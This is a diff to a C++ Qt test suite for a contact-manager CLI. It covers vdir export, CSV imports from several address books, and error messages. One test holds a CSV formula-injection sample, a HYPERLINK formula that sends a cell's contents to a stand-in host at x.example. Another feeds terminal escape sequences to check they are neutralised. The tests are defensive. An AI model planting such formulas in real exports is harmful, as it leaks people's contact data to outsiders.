@@ -14,6 +14,7 @@
 #include <QJsonDocument>
 #include <QJsonObject>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -128,6 +129,8 @@ private slots:
     void signInAsTheSignInWindowDoes();
     void roundTripKeepsEveryField_data();
     void roundTripKeepsEveryField();
+    void vdirExportAgainFollowsTheCards();
+    void spreadsheetSafeCsvDisarmsFormulas();
     void realReadersReadTheExport();
     void exportFileIsPrivateAndWhole();
     void importsWhatAddressBooksWrite_data();
@@ -135,6 +138,8 @@ private slots:
     void importSkipsStoredCardsAndDryRunAddsNothing();
     void badInputAddsNothing_data();
     void badInputAddsNothing();
+    void importSaysWhyTheFileCannotBeRead_data();
+    void importSaysWhyTheFileCannotBeRead();
     void importWaitsForTheRunningProgram();
     void noProgressBarWithoutATerminal_data();
     void noProgressBarWithoutATerminal();
@@ -276,6 +281,7 @@ void TestCli::roundTripKeepsEveryField_data()
     QTest::addColumn<QString>("format");
     QTest::newRow("vcard") << "vcard";
     QTest::newRow("csv") << "csv";
+    QTest::newRow("vdir") << "vdir";
 }
 
 void TestCli::roundTripKeepsEveryField()
@@ -285,8 +291,14 @@ void TestCli::roundTripKeepsEveryField()
     TestProgram from;
     fillFolder(from, rows);
     const QString file = from.filePath(QStringLiteral("cards.") + format);
-    CliResult result = RunCli(
-        from.folder(), QStringList{"export", "--format", format, "--output", file} + signIn(), password());
+    const auto exportTo = [&](const TestProgram& program, const QString& path) {
+        return RunCli(program.folder(),
+                      (format == "vdir" ? QStringList{"export", "--format", format, path}
+                                        : QStringList{"export", "--format", format, "--output", path}) +
+                          signIn(),
+                      password());
+    };
+    CliResult result = exportTo(from, file);
     QVERIFY2(result.code == 0, result.err);
 
     TestProgram to;
@@ -294,7 +306,110 @@ void TestCli::roundTripKeepsEveryField()
     result = RunCli(to.folder(), QStringList{"import", "--format", format, file} + signIn(), password());
     QVERIFY2(result.code == 0, result.err);
     QVERIFY2(result.out.contains(QByteArray("Added ") + QByteArray::number(rows.size())), result.out);
-    compareCards(StoredCards(to.folder()), rows, User);
+    QVERIFY2(!result.out.contains("Left out") && !result.out.contains("sex values"), result.out);
+    std::vector<Row> expected = rows;
+    std::vector<Card> stored = StoredCards(to.folder());
+    if (format == "vdir") { // a folder's cards come in the order of their file names
+        using Key = std::array<FieldText, CardField::IdentityCount>;
+        const auto keyOfRow = [](const Row& row) {
+            Key key;
+            for (int f = 0; f < CardField::IdentityCount; ++f)
+                key[f] = utf8(row[f]);
+            return key;
+        };
+        const auto keyOfCard = [](const Card& card) {
+            Key key;
+            std::copy_n(card.fields.begin(), CardField::IdentityCount, key.begin());
+            return key;
+        };
+        std::sort(expected.begin(), expected.end(),
+                  [&](const Row& a, const Row& b) { return keyOfRow(a) < keyOfRow(b); });
+        std::sort(stored.begin(), stored.end(),
+                  [&](const Card& a, const Card& b) { return keyOfCard(a) < keyOfCard(b); });
+    }
+    compareCards(stored, expected, User);
+
+    // The same cards have the same UIDs in an export of the imported copy, whoever added them.
+    if (format != "csv") {
+        const QString again = to.filePath(QStringLiteral("again.") + format);
+        result = exportTo(to, again);
+        QVERIFY2(result.code == 0, result.err);
+        if (format == "vdir") {
+            QCOMPARE(QDir(again).entryList(QDir::Files), QDir(file).entryList(QDir::Files));
+            QCOMPARE(QDir(file).entryList(QDir::Files).size(), qsizetype(rows.size()));
+        } else {
+            const auto uids = [](const QByteArray& text) {
+                QList<QByteArray> lines;
+                for (const QByteArray& line : text.split('\n'))
+                    if (line.startsWith("UID:"))
+                        lines << line;
+                return lines;
+            };
+            QCOMPARE(uids(ReadAll(again)), uids(ReadAll(file)));
+            QCOMPARE(uids(ReadAll(file)).size(), qsizetype(rows.size()));
+        }
+    }
+}
+
+// A vdir export again into the same folder: the files of deleted cards leave it (so that a sync deletes
+// them on the server too); files that this program did not write stay; a folder made is the user's alone.
+void TestCli::vdirExportAgainFollowsTheCards()
+{
+    TestProgram program;
+    fillFolder(program, {{Value(QStringLiteral("Ann")), Null, Null, Null, Null, Null, Null},
+                         {Value(QStringLiteral("Bo")), Null, Null, Null, Null, Null, Null}});
+    const QString dir = program.filePath(QStringLiteral("vdir"));
+    const QStringList exportDir = QStringList{"export", "--format", "vdir", dir} + signIn();
+    CliResult result = RunCli(program.folder(), exportDir, password());
+    QVERIFY2(result.code == 0, result.err);
+    const QFile::Permissions others = QFile::ReadGroup | QFile::WriteGroup | QFile::ExeGroup |
+                                      QFile::ReadOther | QFile::WriteOther | QFile::ExeOther;
+    QCOMPARE(QFile::permissions(dir) & others, QFile::Permissions());
+    // A folder of the user's keeps its mode.
+    const QString existing = program.filePath(QStringLiteral("existing"));
+    QVERIFY(QDir().mkpath(existing));
+    const QFile::Permissions mode = QFile::permissions(existing);
+    result =
+        RunCli(program.folder(), QStringList{"export", "--format", "vdir", existing} + signIn(), password());
+    QVERIFY2(result.code == 0, result.err);
+    QCOMPARE(QFile::permissions(existing), mode);
+    QCOMPARE(QDir(dir).entryList(QDir::Files).size(), 2);
+    WriteAll(dir + QStringLiteral("/from-my-phone.vcf"),
+             "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Cy\r\nEND:VCARD\r\n");
+    program.execute(QStringLiteral("DELETE FROM vitacard WHERE Name = 'Bo'"));
+    result = RunCli(program.folder(), exportDir, password());
+    QVERIFY2(result.code == 0, result.err);
+    const QStringList files = QDir(dir).entryList(QDir::Files);
+    QCOMPARE(files.size(), 2);
+    QVERIFY2(files.contains(QStringLiteral("from-my-phone.vcf")), qPrintable(files.join(' ')));
+    QVERIFY(ReadAll(dir + '/' +
+                    files.filter(QStringLiteral("-"))
+                        .filter(QRegularExpression(QStringLiteral("^[0-9a-f]{8}-")))
+                        .first())
+                .contains("FN:Ann\r\n"));
+}
+
+// With --spreadsheet-safe, a value a spreadsheet would run as a formula is text; without, as it stands.
+void TestCli::spreadsheetSafeCsvDisarmsFormulas()
+{
+    TestProgram program;
+    fillFolder(program, {{Value(QStringLiteral("=HYPERLINK(\"http://x.example/?\"&B2,\"a\")")),
+                          Value(QStringLiteral("-1+2")), Value(QStringLiteral("@SUM(A1)")),
+                          Value(QStringLiteral("+1 555")), Value(QStringLiteral("\tx")),
+                          Value(QStringLiteral("007")), Value(QStringLiteral("ann"))}});
+    const QString file = program.filePath(QStringLiteral("cards.csv"));
+    CliResult result =
+        RunCli(program.folder(),
+               QStringList{"export", "--format", "csv", "--spreadsheet-safe", "--output", file} + signIn(),
+               password());
+    QVERIFY2(result.code == 0, result.err);
+    QCOMPARE(ReadAll(file),
+             QByteArray("name,age,address,phone,email,sex,who\r\n"
+                        "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"a\"\")\",'-1+2,'@SUM(A1),"
+                        "'+1 555,'\tx,007,ann\r\n"));
+    result = RunCli(program.folder(),
+                    QStringList{"export", "--format", "vcard", "--spreadsheet-safe"} + signIn(), password());
+    QCOMPARE(result.code, 2);
 }
 
 void TestCli::realReadersReadTheExport()
@@ -364,40 +479,88 @@ void TestCli::exportFileIsPrivateAndWhole()
 void TestCli::importsWhatAddressBooksWrite_data()
 {
     QTest::addColumn<QString>("fixture");
-    QTest::addColumn<QList<QStringList>>("cards"); // name, age, address, phone, email, sex; "<null>"
-    const QString N = QStringLiteral("<null>");
+    QTest::addColumn<QStringList>("options");
+    QTest::addColumn<QList<QStringList>>("cards"); // name, age, address, phone, email, sex
+    QTest::addColumn<QStringList>("says");         // in the result
+    // What the file does not have is stored as the empty text, as the add window would store it.
+    const QString N;
     QTest::newRow("RFC 6350 example (4.0)")
-        << "rfc6350-example.vcf"
+        << "rfc6350-example.vcf" << QStringList()
         << QList<QStringList>{{"Simon Perreault", N, "Suite D2-630\n2875 Laurier\nQuebec QC G1V 2M2\nCanada",
-                               "+1-418-656-9254;ext=102", "simon.perreault@viagenie.ca", "Male"}};
+                               "+1-418-656-9254;ext=102", "simon.perreault@viagenie.ca", "Male"}}
+        << QStringList{"1 card had more than one phone: the preferred one was kept.",
+                       "Left out, as a card here has no field for them: ANNIVERSARY (1 card), BDAY (1 card)"};
     QTest::newRow("RFC 2426 examples (3.0)")
-        << "rfc2426-examples.vcf"
+        << "rfc2426-examples.vcf" << QStringList()
         << QList<QStringList>{{"Frank Dawson", N, "6544 Battleford Drive\nRaleigh NC 27613-3502\nU.S.A.",
                                "+1-919-676-9515", "Frank_Dawson@Lotus.com", N},
                               {"Tim Howes", N, "501 E. Middlefield Rd.\nMountain View CA  94043\nU.S.A.",
-                               "+1-415-937-3419", "howes@netscape.com", N}};
+                               "+1-415-937-3419", "howes@netscape.com", N}}
+        << QStringList();
     QTest::newRow("2.1, quoted-printable")
-        << "version21-quoted-printable.vcf"
+        << "version21-quoted-printable.vcf" << QStringList()
         << QList<QStringList>{{"J\u00fcrgen M\u00fcller", N,
                                "Hauptstra\u00dfe 1\r\nHinterhaus\nBerlin 10115\nGermany", "+49 30 7654321",
                                "juergen@example.de", N},
-                              {"Jos\u00e9 Ca\u00f1ete", N, N, "555-0100", N, N}};
+                              {"Jos\u00e9 Ca\u00f1ete", N, N, "555-0100", N, N}}
+        << QStringList();
     QTest::newRow("Apple Contacts (3.0, LF, groups, photo)")
-        << "apple-contacts-lf.vcf"
+        << "apple-contacts-lf.vcf" << QStringList()
         << QList<QStringList>{{"Johnny Appleseed", N, "1 Infinite Loop\nBuilding 2\nCupertino CA 95014\nUSA",
-                               "(555) 555-1212", "johnny@work.example", N}};
+                               "(555) 555-1212", "johnny@work.example", N}}
+        << QStringList();
+    QTest::newRow("KContacts (4.0, folded inside characters, quoted TYPE lists, a company)")
+        << "kcontacts-4.0.vcf" << QStringList()
+        << QList<QStringList>{{"Zo\u00eb \U0001F600 \u00c5ngstr\u00f6m-\u00d8ster with a name long enough to "
+                               "be folded \U0001F44D\U0001F3FD twice over, at 75 octets",
+                               N, N, "+46 70 765 4321", "zoe@example.org", N},
+                              {"Acme, Inc.", N, "1 Main St.\nSpringfield", "+1 555 0100", N, N}}
+        << QStringList{"1 card had more than one phone", "1 card had more than one e-mail address",
+                       "1 card had no name but an organization's",
+                       "1 sex value was neither male nor female and was stored as the empty text",
+                       "BDAY (1 card), NOTE (1 card)"};
+    QTest::newRow("Google Contacts CSV")
+        << "google-contacts.csv" << QStringList()
+        << QList<QStringList>{{"Jos\u00e9 Garc\u00eda", N, "Calle Mayor 1\n28013 Madrid\nSpain",
+                               "+34 600 111 222", "jose@example.es", N},
+                              {"Dr. Ann Lee", N, N, "555-0101", "ann@acme.example", N},
+                              {"\u674e \u5c0f\u9f99", N, N, "+86 10 1234 5678", N, N}}
+        << QStringList{
+               "1 card had more than one phone", "1 card had more than one e-mail address",
+               "Left out, as a card here has no field for them: Birthday (1 card), Nickname (1 card), "
+               "Organization Name (1 card)."};
+    QTest::newRow("Thunderbird CSV")
+        << "thunderbird.csv" << QStringList()
+        << QList<QStringList>{{"J\u00fcrgen M\u00fcller", N, "Hauptstra\u00dfe 1\nBerlin 10115\nGermany",
+                               "+49 170 5555", "juergen@example.de", N},
+                              {"Mei Chen", N, N, "02-2345-6789", "mei@example.tw", N}}
+        << QStringList{"1 card had more than one phone", "Birth Year (1 card)", "Notes (1 card)"};
+    QTest::newRow("Outlook CSV, windows-1252, semicolons")
+        << "outlook-windows-1252-semicolons.csv" << QStringList{"--encoding", "windows-1252"}
+        << QList<QStringList>{{"Zo\u00eb O'Brien", N, "1 Caf\u00e9 Street\nDublin D02\nIreland",
+                               "+353 1 555 0101", "zoe@example.ie", "Female"},
+                              {"Bj\u00f6rn \u00c4ngstr\u00f6m", N, N, "+46 70 123", N, "Male"},
+                              {"Sam Roe", N, N, N, N, N}}
+        << QStringList{"1 sex value spelt another way", "1 sex value was neither male nor female",
+                       "Notes (1 card)"};
 }
 
 void TestCli::importsWhatAddressBooksWrite()
 {
     QFETCH(QString, fixture);
+    QFETCH(QStringList, options);
     QFETCH(QList<QStringList>, cards);
+    QFETCH(QStringList, says);
     TestProgram program;
     program.addAccount(User, UserPassword);
-    const CliResult result =
-        RunCli(program.folder(), QStringList{"import", "--format", "vcard", FixturePath(fixture)} + signIn(),
-               password());
+    const QString format = fixture.endsWith(".csv") ? "csv" : "vcard";
+    const CliResult result = RunCli(
+        program.folder(),
+        QStringList{"import", "--format", format, FixturePath(fixture)} + options + signIn(), password());
     QVERIFY2(result.code == 0, result.err);
+    qInfo().noquote() << result.out; // what the user reads
+    for (const QString& sentence : says)
+        QVERIFY2(result.out.contains(sentence.toUtf8()), result.out);
     std::vector<Row> expected;
     for (const QStringList& card : cards) {
         Row row;
@@ -468,11 +631,26 @@ void TestCli::badInputAddsNothing_data()
         << "vcard" << card + "BEGIN:VCARD\r\nFN:" << 100 << "line 6: the line is longer";
     QTest::newRow("csv, no header") << "csv" << QByteArray("Ann,1,x,y,z,Male,ann\r\n") << 0
                                     << "line 1: \"ann\" is not a column name";
-    QTest::newRow("csv, header lacks a column") << "csv" << QByteArray("name,age,address,phone,email\r\n")
-                                                << 0 << "line 1: the header has no column \"sex\"";
+    QTest::newRow("csv, header of no known column")
+        << "csv" << QByteArray("Vorname;Nachname\r\nAnn;Lee\r\n") << 0
+        << "line 1: \"vorname\" is not a column name: the first line must be a header that names some of "
+           "these columns (in any order): name, age, address, phone, email, sex, who, display name";
+    QTest::newRow("csv, not UTF-8 names --encoding")
+        << "csv" << QByteArray("First Name,Last Name\r\nZo\xeb,Lee\r\n") << 0
+        << "line 2: the line is not UTF-8 text: if the file is in another character set, name it with "
+           "--encoding (such as --encoding windows-1252)";
+    QTest::newRow("vcard, damaged base64")
+        << "vcard" << card + "BEGIN:VCARD\r\nVERSION:3.0\r\nFN;ENCODING=b:QW5u*\r\nEND:VCARD\r\n"
+        << 0 << "line 7: the value is not valid base64";
+    QTest::newRow("vcard, control characters quoted visibly")
+        << "vcard" << card + "BEGIN:VCARD\r\n\x1b[2J\x1b[31mred\r\nEND:VCARD\r\n"
+        << 0 << "line 6: this is not a vCard line (NAME:value): \"\\x1B[2J\\x1B[31mred\"";
     QTest::newRow("csv, empty") << "csv" << QByteArray() << 0 << "the file is empty";
     QTest::newRow("csv, short record") << "csv" << header + "Ann,1,x,y,z,Male,ann\r\nBo,2\r\n"
                                        << 0 << "line 3: the record has 2 fields, the header 7";
+    QTest::newRow("csv, a record of a million commas")
+        << "csv" << header + "Ann,1,x,y,z,Male,ann\r\n" + QByteArray(1 << 20, ',') + "\r\n"
+        << 0 << "line 3: the record has more than 7 fields";
     QTest::newRow("csv, cut short in quotes") << "csv" << header + "Ann,1,x,y,z,Male,ann\r\n\"Bo,2,\"\"x\r\n"
                                               << 0 << "line 3: the file ends inside a quoted field";
     QTest::newRow("csv, stray quote") << "csv" << header + "Ann,1,x\"y,y,z,Male,ann\r\n"
@@ -509,7 +687,44 @@ void TestCli::badInputAddsNothing()
     QCOMPARE(result.code, 1);
     QVERIFY2(result.err.contains(says.toUtf8()), result.err);
     QVERIFY2(result.err.contains("Nothing was added"), result.err);
+    QVERIFY2(!result.err.contains('\x1b') && !result.err.contains('\r'), result.err);
     QCOMPARE(StoredCardCount(program.folder()), qint64(1));
+}
+
+void TestCli::importSaysWhyTheFileCannotBeRead_data()
+{
+    QTest::addColumn<QString>("format");
+    QTest::addColumn<QString>("name"); // in the test's folder
+    QTest::addColumn<QString>("says");
+    QTest::newRow("missing file") << "vcard"
+                                  << "no-such.vcf"
+                                  << "no-such.vcf does not exist.";
+    QTest::newRow("a folder as the file") << "csv"
+                                          << "folder"
+                                          << "folder is a folder, not a file";
+    QTest::newRow("a file as the vdir") << "vdir"
+                                        << "file.vcf"
+                                        << "file.vcf is not a folder";
+    QTest::newRow("an empty vdir") << "vdir"
+                                   << "folder"
+                                   << "the folder holds no .vcf file";
+}
+
+void TestCli::importSaysWhyTheFileCannotBeRead()
+{
+    QFETCH(QString, format);
+    QFETCH(QString, name);
+    QFETCH(QString, says);
+    TestProgram program;
+    program.addAccount(User, UserPassword);
+    const QString io = program.filePath(QStringLiteral("io"));
+    QVERIFY(QDir().mkpath(io + QStringLiteral("/folder")));
+    WriteAll(io + QStringLiteral("/file.vcf"), "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:A\r\nEND:VCARD\r\n");
+    const CliResult result = RunCli(
+        program.folder(), QStringList{"import", "--format", format, io + '/' + name} + signIn(), password());
+    QCOMPARE(result.code, 1);
+    QVERIFY2(result.err.contains(says.toUtf8()), result.err);
+    QVERIFY2(!result.err.contains("Unknown error"), result.err);
 }
 
 void TestCli::importWaitsForTheRunningProgram()
